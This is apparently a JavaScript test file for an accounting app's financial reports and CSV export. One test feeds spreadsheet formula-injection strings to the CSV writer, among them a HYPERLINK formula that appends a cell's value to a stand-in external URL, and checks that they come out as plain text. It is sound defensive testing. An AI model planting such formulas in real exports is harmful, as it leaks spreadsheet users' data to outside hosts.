import { test, beforeEach, before, after, mock } from 'node:test';
import assert from 'node:assert/strict';
import { db, setDb, seed, upgrade } from '../src/core/books.js';
import { post } from '../src/core/ledger.js';
import { saveBill, recordBillPayment } from '../src/purchases/bills.js';
import { saveExpense } from '../src/purchases/expenses.js';
import { toCsv } from '../src/core/csv.js';
import { REPORTS, buildReport, csvName, preset, reportCsv, rp } from '../src/accounting/reports.js';
import { reportHTML } from '../src/accounting/reports-view.js';

// The clock stands on Sunday 15 June 2025 (local time) for every test.
before(() => mock.timers.enable({ apis: ['Date'], now: new Date(2025, 5, 15, 12) }));
after(() => mock.timers.reset());

beforeEach(() => {
  setDb(upgrade(seed()));
  db.setup = true;
  db.company.name = 'Test Shop';
  Object.assign(rp, { k: 'pl', from: '2025-01-01', to: '2025-12-31', g: 'customer', g2: 'category' });
});

const je = (date, dr, cr, amt) => post(date, 'test', [{ a: dr, d: amt, c: 0 }, { a: cr, d: 0, c: amt }]);
const report = (k, more = {}) => { Object.assign(rp, { k }, more); return buildReport(); };
const cells = (rep) => rep.rows.map((r) => r.c);
const rowOf = (rep, label) => rep.rows.find((r) => r.c[0] === label);
let n = 0;
const invoice = (o) => {
  const inv = { id: `i${++n}`, num: `INV-${n}`, clientId: '', date: '2025-06-01', due: '2025-06-15', taxRate: 10,
    lines: [], payments: [], void: false, ...o };
  db.invoices.push(inv);
  return inv;
};
const ln = (qty, price, tax = true, more = {}) => ({ itemId: '', desc: '', qty, price, tax, ...more });

test('with no postings the income statement still shows its three headings and zero totals', () => {
  assert.deepEqual(cells(report('pl')), [
    ['Income'], ['Total Income', 0], ['Cost of Goods Sold'], ['Total Cost of Goods Sold', 0], ['Gross Profit', 0],
    ['Expenses'], ['Total Expenses', 0], ['Net Income', 0],
  ]);
});

test('balance sheet: earlier profit sits in retained earnings, this year\'s on its own line, and it balances', () => {
  je('2024-03-01', '1000', '3000', 500);
  je('2024-05-01', '1000', '4000', 300); // last year's profit
  je('2024-06-01', '6200', '1000', 0.004 + 0.006); // a cent of spending
  je('2025-02-01', '1000', '4000', 120.5);
  const rep = report('bs', { to: '2025-06-30' });
  assert.equal(rep.sub, 'As of 06/30/2025');
  assert.deepEqual(rowOf(rep, '3200 · Retained Earnings'), { c: ['3200 · Retained Earnings', 299.99], cls: 'ind' });
  assert.deepEqual(rowOf(rep, 'Net Income (2025 to date)').c[1], 120.5);
  assert.deepEqual(rep.rows.at(-1), { c: ['✓ Assets = Liabilities + Owner’s Equity'], cls: 'ok' });
  // The retained-earnings row stays even when it is zero; other empty equity accounts do not.
  const empty = report('bs', { to: '2023-12-31' });
  assert.deepEqual(rowOf(empty, '3200 · Retained Earnings').c, ['3200 · Retained Earnings', 0]);
  assert.equal(rowOf(empty, "3100 · Owner's Draws"), undefined);
  assert.equal(rowOf(empty, 'Total Assets').cls, 'grand');
});

test('balance sheet names how far out of balance a damaged book is', () => {
  db.journal.push({ id: 'x', date: '2025-01-02', memo: 'hand-edited', src: null, lines: [{ a: '1000', d: 10, c: 0 }] });
  const rep = report('bs');
  assert.equal(rep.rows.at(-1).c[0], '⚠ Out of balance by $10.00');
  // Shown in the warning colour, where a balanced book's check line is in the good one.
  assert.match(reportHTML(rep), /<tr class="ok off"><td>⚠ Out of balance by \$10\.00<\/td>/);
});

test('trial balance: equal totals, and an account that came back to zero is not listed', () => {
  je('2025-01-05', '1000', '3000', 1000);
  je('2025-01-06', '1020', '1000', 250.25);
  je('2025-01-07', '1000', '1020', 250.25);
  je('2025-01-08', '6100', '2100', 19.99);
  const rep = report('tb');
  assert.deepEqual(rep.cols, ['Account', 'Debit', 'Credit']);
  assert.deepEqual(cells(rep), [
    ['1000 · Checking Account', 1000, ''], ['2100 · Credit Card Payable', '', 19.99],
    ["3000 · Owner's Capital", '', 1000], ['6100 · Software & Subscriptions', 19.99, ''], ['Totals', 1019.99, 1019.99],
  ]);
});

test('aging buckets count days past due at the as-of date', () => {
  const cases = [['2025-06-30', 0], ['2025-07-15', 0], ['2025-05-31', 1], ['2025-05-30', 2], ['2025-05-01', 2],
    ['2025-04-30', 3], ['2025-04-01', 3], ['2025-03-31', 4]];
  for (const [due, bucket] of cases) {
    db.invoices = [];
    invoice({ date: '2025-01-01', due, lines: [ln(1, 100, false)] });
    const totals = report('ar', { to: '2025-06-30' }).rows.at(-1).c;
    const want = [0, 0, 0, 0, 0];
    want[bucket] = 100;
    assert.deepEqual(totals, ['Total', ...want, 100], `due ${due}`);
  }
});

test('receivables: every payment counts, names in character-code order; void, later and paid invoices drop out', () => {
  db.clients = [{ id: 'a', name: 'apple' }, { id: 'z', name: 'Zed' }];
  invoice({ clientId: 'a', lines: [ln(1, 100, false)], payments: [{ date: '2025-08-01', amount: 40 }] });
  invoice({ clientId: 'z', lines: [ln(1, 50)] });
  invoice({ clientId: '', lines: [ln(1, 10, false)], opening: true });
  invoice({ clientId: 'z', lines: [ln(1, 70)], void: true });
  invoice({ clientId: 'z', date: '2025-07-01', lines: [ln(1, 70)] });
  invoice({ clientId: 'a', lines: [ln(1, 20, false)], payments: [{ date: '2025-06-02', amount: 20 }] });
  assert.deepEqual(cells(report('ar', { to: '2025-06-30' })).map((c) => [c[0], c[6]]),
    [['Walk-in customer', 10], ['Zed', 55], ['apple', 60], ['Total', 125]]);
});

test('payables: only payments by the as-of date count, and money posted to payables outside bills is explained', () => {
  const b = saveBill({ vendor: 'Staples', ref: '', date: '2025-05-01', due: '2025-05-31', memo: '' }, [{ acct: '6200', amount: 300 }]);
  recordBillPayment(b.id, { date: '2025-07-10', amount: 100, acct: '1000' });
  assert.deepEqual(cells(report('ap', { to: '2025-06-30' })), [
    ['Staples', 0, 300, 0, 0, 0, 300], ['Total', 0, 300, 0, 0, 0, 300],
  ]);
  assert.equal(report('ap', { to: '2025-07-31' }).rows.at(-1).c[0], 'Total');
  saveExpense(null, { date: '2025-06-01', amount: 45, payee: 'Gas Co', acct: '6700', paidFrom: '2000', memo: '' });
  assert.deepEqual(report('ap', { to: '2025-06-30' }).rows.at(-1), { cls: '', c: ['Your Accounts Payable account shows ' +
    '$345.00. The difference comes from expenses or journal entries posted to it directly rather than as bills.'] });
});

test('cash flow classifies each non-cash account and checks itself against the bank', () => {
  db.accounts.push({ id: 'veh', num: '1600', name: 'Vehicles', type: 'asset' },
    { id: 'odd', num: 'X-9', name: 'Odd Asset', type: 'asset' });
  je('2024-12-31', '1000', '3000', 10000); // before the period: opening cash
  const moves = [
    ['1500', '1000', 1200], // equipment bought
    ['1000', 'veh', 300], // a vehicle sold at book value
    ['6800', '1510', 100], // depreciation
    ['1000', '2500', 5000], // loan taken
    ['2500', '1000', 400], // loan repaid in part
    ['1000', '2100', 80], // card balance grows
    ['3100', '1000', 700], // owner draw
    ['odd', '1000', 50],
    ['1100', '4000', 900], // an unpaid sale
  ];
  for (const [dr, cr, amt] of moves) je('2025-03-01', dr, cr, amt);
  const rep = report('cf');
  assert.equal(rep.sub, '01/01/2025 – 12/31/2025 · indirect method');
  assert.deepEqual(cells(rep), [
    ['Operating activities'], ['Net income', 800], ['Change in Accounts Receivable', -900],
    ['Depreciation (added back)', 100], ['Change in Credit Card Payable', 80], ['Change in Odd Asset', -50],
    ['Net cash from operating activities', 30],
    ['Investing activities'], ['Purchase of Equipment & Furniture', -1200], ['Sale of Vehicles', 300],
    ['Net cash from investing activities', -900],
    ['Financing activities'], ['Borrowed: Loans Payable', 4600], ["Owner's Draws", -700],
    ['Net cash from financing activities', 3900],
    ['Net change in cash', 3030], ['Cash at beginning of period', 10000], ['Cash at end of period', 13030],
    ['✓ Matches the change in your bank and cash accounts'],
  ]);
  je('2025-04-01', '2500', '1000', 4700);
  assert.deepEqual(rowOf(report('cf'), 'Repaid: Loans Payable').c[1], -100);
  assert.deepEqual(rowOf(report('cf'), 'No investing activity'), undefined);
  assert.deepEqual(cells(report('cf', { from: '2026-01-01', to: '2026-12-31' })).filter((c) => c[0].startsWith('No ')),
    [['No investing activity'], ['No financing activity']]);
});

test('sales by item: deleted items fall back to the description, then "Custom line"; quantities stay short', () => {
  db.items = [{ id: 'w', name: 'Widget' }];
  invoice({ lines: [ln(1.5, 10, true, { itemId: 'w', desc: 'Widget' }), ln(2, 10, false, { itemId: 'gone', desc: 'Old gizmo' })] });
  invoice({ lines: [ln(1, 15, true, { itemId: 'w' }), ln(1, 5, true), ln(1, 5, true)] });
  assert.deepEqual(cells(report('sales', { g: 'item' })), [
    ['Widget', '2.5', 30, 3, 33], ['Old gizmo', '2', 20, 0, 20], ['Custom line', '2', 10, 1, 11],
    ['Total', '', 60, 4, 64],
  ]);
});

test('sales by customer orders by sales with ties in meeting order; by month earliest first; empty periods say so', () => {
  db.clients = [{ id: 'b', name: 'Bea' }, { id: 'c', name: 'Cy' }];
  invoice({ clientId: 'c', date: '2025-03-02', lines: [ln(1, 50)] });
  invoice({ clientId: 'b', date: '2025-02-02', lines: [ln(1, 50)] });
  invoice({ clientId: '', date: '2025-03-09', lines: [ln(1, 80, false)] });
  invoice({ clientId: 'b', date: '2025-03-10', lines: [ln(1, 999)], opening: true });
  invoice({ clientId: 'b', date: '2025-03-10', lines: [ln(1, 999)], void: true });
  assert.deepEqual(cells(report('sales')).map((c) => c.slice(0, 3)),
    [['Walk-in customer', '1', 80], ['Cy', '1', 50], ['Bea', '1', 50], ['Total', '', 180]]);
  assert.deepEqual(cells(report('sales', { g: 'month' })).map((c) => c.slice(0, 2)),
    [['February 2025', '1'], ['March 2025', '2'], ['Total', '']]);
  assert.deepEqual(cells(report('sales', { g: 'customer', from: '2025-04-01' })),
    [['No sales in this period'], ['Total', '', 0, 0, 0]]);
});

test('monthly spending for 15 January to 10 March covers exactly those days in three rows', () => {
  for (const [date, amt] of [['2025-01-14', 1], ['2025-01-15', 10], ['2025-01-31', 20], ['2025-03-10', 40], ['2025-03-11', 1000]]) {
    je(date, '6200', '1000', amt);
  }
  je('2025-02-05', '5000', '1200', 7);
  assert.deepEqual(cells(report('exp', { g2: 'month', from: '2025-01-15', to: '2025-03-10' })), [
    ['January 2025', 0, 30, 30], ['February 2025', 7, 0, 7], ['March 2025', 0, 40, 40], ['Total', 7, 70, 77],
  ]);
});

test('spending by vendor counts expenses and bills, biggest first, with nameless ones together', () => {
  saveExpense(null, { date: '2025-02-01', amount: 30, payee: 'Gas Co', acct: '6700', paidFrom: '1000', memo: '' });
  saveExpense(null, { date: '2025-02-02', amount: 20, payee: 'Gas Co', acct: '6700', paidFrom: '1000', memo: '' });
  saveBill({ vendor: 'Rent LLC', ref: '', date: '2025-02-01', due: '2025-02-01', memo: '' }, [{ acct: '6150', amount: 50 }]);
  saveBill({ vendor: 'Old', ref: '', date: '2024-12-01', due: '2024-12-01', memo: '' }, [{ acct: '6150', amount: 500 }]);
  db.expenses.push({ id: 'e0', date: '2025-03-01', amount: 5, payee: '', acct: '6900', paidFrom: '1000' });
  assert.deepEqual(cells(report('exp', { g2: 'vendor' })),
    [['Gas Co', '2', 50], ['Rent LLC', '1', 50], ['(no vendor)', '1', 5], ['Total', '', 105]]);
});

test('sales tax lists invoices by date, same-day ones as stored, then the totals and the caution', () => {
  db.company.taxName = 'GRT';
  invoice({ num: 'B', date: '2025-05-02', lines: [ln(1, 100), ln(1, 50, false)] });
  invoice({ num: 'A', date: '2025-05-01', lines: [ln(1, 10)] });
  invoice({ num: 'C', date: '2025-05-02', lines: [ln(1, 20)] });
  const rep = report('grt');
  assert.equal(rep.title, 'GRT report');
  assert.deepEqual(cells(rep).map((c) => c[0]), ['A', 'B', 'C', 'Totals',
    'For informational purposes only. Verify tax figures with a CPA or tax professional before filing or paying.']);
  assert.deepEqual(rowOf(rep, 'B').c, ['B', '05/02/2025', 'Walk-in customer', 150, 100, 10]);
  assert.deepEqual(rowOf(rep, 'Totals').c, ['Totals', '', '', 180, 130, 13]);
});

test('inventory valuation: tracked items by name, whatever the dates', () => {
  db.items = [
    { id: '1', name: 'beta', type: 'product', track: true, qty: 3, cost: 1.005 },
    { id: '2', name: 'Alpha', type: 'digital', track: true, qty: 2.5, cost: 4 },
    { id: '3', name: 'Service', type: 'service', track: false, qty: 9, cost: 9 },
  ];
  assert.deepEqual(cells(report('inv', { from: '', to: '' })), [
    ['Alpha', 'Digital product', '2.5', 4, 10], ['beta', 'Physical product', '3', 1.005, 3.02], ['Total', '', '', '', 13.02],
  ]);
  assert.equal(report('nonsense').title, 'Inventory Valuation');
});

test('an empty end date: as-of reports stand on today, period reports run open-ended', () => {
  je('2025-06-15', '1000', '4000', 10);
  je('2025-09-01', '1000', '4000', 1000); // dated after today
  je('2025-09-02', '6200', '1000', 5);
  rp.to = '';
  const bs = report('bs');
  assert.equal(bs.sub, 'As of 06/15/2025');
  assert.equal(rowOf(bs, 'Net Income (2025 to date)').c[1], 10);
  const pl = report('pl');
  assert.equal(pl.sub, '01/01/2025 – ');
  assert.equal(rowOf(pl, 'Net Income').c[1], 1005);
  assert.equal(rowOf(report('cf'), 'Cash at end of period').c[1], 1005);
  assert.equal(report('tb').rows.at(-1).c[1], 10);
  assert.deepEqual(report('exp', { g2: 'month' }).rows.map((r) => r.c[0]),
    ['January 2025', 'February 2025', 'March 2025', 'April 2025', 'May 2025', 'June 2025', 'Total']);
});

test('presets set the period from today', () => {
  const cases = [['month', '2025-06-01', '2025-06-15'], ['quarter', '2025-04-01', '2025-06-15'],
    ['year', '2025-01-01', '2025-06-15'], ['last', '2024-01-01', '2024-12-31'], ['all', '2025-06-15', '2025-06-15']];
  for (const [p, from, to] of cases) {
    preset(p);
    assert.deepEqual([rp.from, rp.to], [from, to], p);
  }
  je('2025-08-01', '1000', '3000', 1);
  preset('all');
  assert.equal(rp.from, '2025-06-15', 'entries only after today leave all time starting today');
  je('2023-02-03', '1000', '3000', 1);
  preset('anything else');
  assert.deepEqual([rp.from, rp.to], ['2023-02-03', '2025-06-15']);
});

test('every report title gives its download name', () => {
  const names = {};
  for (const { k } of REPORTS) names[k] = csvName(report(k));
  assert.deepEqual(names, {
    pl: 'income-statement-profit-loss-.csv', bs: 'balance-sheet.csv', cf: 'statement-of-cash-flows.csv',
    tb: 'trial-balance.csv', sales: 'sales-by-customer.csv', exp: 'expenses-by-category.csv',
    ar: 'accounts-receivable-aging.csv', ap: 'accounts-payable-aging.csv', grt: 'sales-tax-report.csv',
    inv: 'inventory-valuation.csv',
  });
  assert.equal(csvName({ title: 'Spending by month' }), 'spending-by-month.csv');
  db.company.taxName = 'Taxe de vente (Québec)';
  assert.equal(csvName(report('grt')), 'taxe-de-vente-québec-report.csv');
});

test('CSV text follows the spreadsheet rules', () => {
  const cases = [
    [[['a', 'b'], ['c']], 'a,b\r\nc'],
    [[[-1234.5, 0, 1e6, 2.005]], '-1234.50,0.00,1000000.00,2.01'],
    [[['Smith, John', 'say "hi"', 'two\nlines', 'plain']], '"Smith, John","say ""hi""","two\nlines",plain'],
    [[['x', null, undefined, ''], [], ['y']], 'x,,,\r\n\r\ny'],
    // Texts a spreadsheet would run as formulas become plain text; numbers stay numbers.
    [[['=HYPERLINK("http://x.example/?"&B2,"x")', '+1', '-2', '@SUM(A1)', '\t=1', '\r=1']],
      '"\'=HYPERLINK(""http://x.example/?""&B2,""x"")",\'+1,\'-2,\'@SUM(A1),\'\t=1,"\'\r=1"'],
    [[[-5, -0.5, 'a=b', ' =1', 'Net-30', '']], '-5.00,-0.50,a=b, =1,Net-30,'],
  ];
  for (const [rows, want] of cases) assert.equal(toCsv(rows), want);
});

test('the export holds the company, title, line under it, an empty row, the heads and the rows as drawn', () => {
  db.company.name = 'Smith, Jones & Co';
  db.clients = [{ id: 'c', name: 'Acme, Inc.' }];
  invoice({ clientId: 'c', lines: [ln(1, -1234.5, false)] });
  const csv = reportCsv(report('sales'));
  assert.equal(csv, '"Smith, Jones & Co"\r\nSales by customer\r\n01/01/2025 – 12/31/2025 · by invoice date\r\n\r\n' +
    'Customer,Invoices,Sales,Tax,Total\r\n"Acme, Inc.",1,-1234.50,0.00,-1234.50\r\nTotal,,-1234.50,0.00,-1234.50');
  assert.ok(reportCsv(report('pl')).includes('\r\nIncome\r\nTotal Income,0.00\r\n'), 'short rows stay short');
});

test('drawing: number heads right-aligned, losses in the bad colour, short rows filled, long lists bounded on screen only', () => {
  for (let i = 0; i < 450; i++) invoice({ num: `N${i}`, lines: [ln(1, 10, false)] });
  invoice({ num: 'REFUND', lines: [ln(1, -10, false)] });
  const rep = report('grt');
  const whole = reportHTML(rep);
  assert.match(whole, /<th>Customer<\/th><th class="num">Sales<\/th>/);
  assert.match(whole, /<td>REFUND<\/td>.*?<td class="num neg">\(\$10\.00\)<\/td>/);
  assert.match(whole, /<tr><td>For informational purposes only\.[^<]*<\/td><td colspan="5"><\/td><\/tr>/);
  assert.equal(whole.match(/<td>N\d+<\/td>/g).length, 450, 'printing gives every row');
  const screen = reportHTML(rep, 'test-grt');
  assert.equal(screen.match(/<td>N\d+<\/td>/g).length, 50);
  assert.match(screen, /Show more.*401 more not shown.*<tr class="grand"><td>Totals<\/td>.*For informational purposes only/);
});

test('credit memos and returns: sales net of them, tax refunded shown, unused credit in the aging', () => {
  db.clients = [{ id: 'c1', name: 'Acme', sites: [] }];
  invoice({ clientId: 'c1', date: '2025-06-01', lines: [ln(2, 50, true, { itemId: '', desc: 'Chair' })] });
  invoice({ clientId: 'c1', date: '2025-06-03', due: '2025-06-10', lines: [ln(1, 30, false, { desc: 'Fitting' })] });
  // A return of one chair (50 + 5 tax) and a 10.00 goodwill credit nobody has used yet.
  db.credits = [
    { id: 'm1', num: 'CM-1', clientId: 'c1', date: '2025-06-05', taxRate: 10, lines: [ln(1, 50, true, { desc: 'Chair' })],
      refunds: [{ id: 'r1', date: '2025-06-05', amount: 55, method: 'Card', acct: '1000', ref: '' }], kind: 'return', invoiceId: 'i1', void: false },
    { id: 'm2', num: 'CM-2', clientId: 'c1', date: '2025-06-06', taxRate: 10, lines: [ln(1, 10, false, { desc: 'Goodwill' })],
      refunds: [], kind: 'credit', invoiceId: '', void: false },
    { id: 'm3', num: 'CM-3', clientId: 'c1', date: '2025-06-06', taxRate: 10, lines: [ln(1, 99, true)], refunds: [], void: true },
  ];
  const first = n - 1;
  assert.deepEqual(cells(report('sales', { g: 'customer' })).slice(0, 2), [
    ['Acme', '2', 70, 5, 75], ['Total', '', 70, 5, 75],
  ]);
  assert.deepEqual(cells(report('sales', { g: 'item' })), [
    ['Chair', '1', 50, 5, 55], ['Fitting', '1', 30, 0, 30], ['Goodwill', '-1', -10, 0, -10], ['Total', '', 70, 5, 75],
  ]);
  const tax = cells(report('grt'));
  assert.deepEqual(tax.slice(0, 6), [
    [`INV-${first}`, '06/01/2025', 'Acme', 100, 100, 10], [`INV-${first + 1}`, '06/03/2025', 'Acme', 30, 0, 0],
    ['CM-1', '06/05/2025', 'Acme', -50, -50, -5], ['CM-2', '06/06/2025', 'Acme', -10, 0, 0],
    ['Totals', '', '', 70, 50, 5], ['Tax billed on invoices', '', '', '', '', 10],
  ]);
  assert.deepEqual(tax[6], ['Tax refunded on credit memos and returns', '', '', '', '', -5]);
  // Owed 110 + 30; the unused 10.00 of CM-2 stands in Current against it.
  assert.deepEqual(cells(report('ar', { to: '2025-06-15' })), [['Acme', 100, 30, 0, 0, 0, 130], ['Total', 100, 30, 0, 0, 0, 130]]);
});
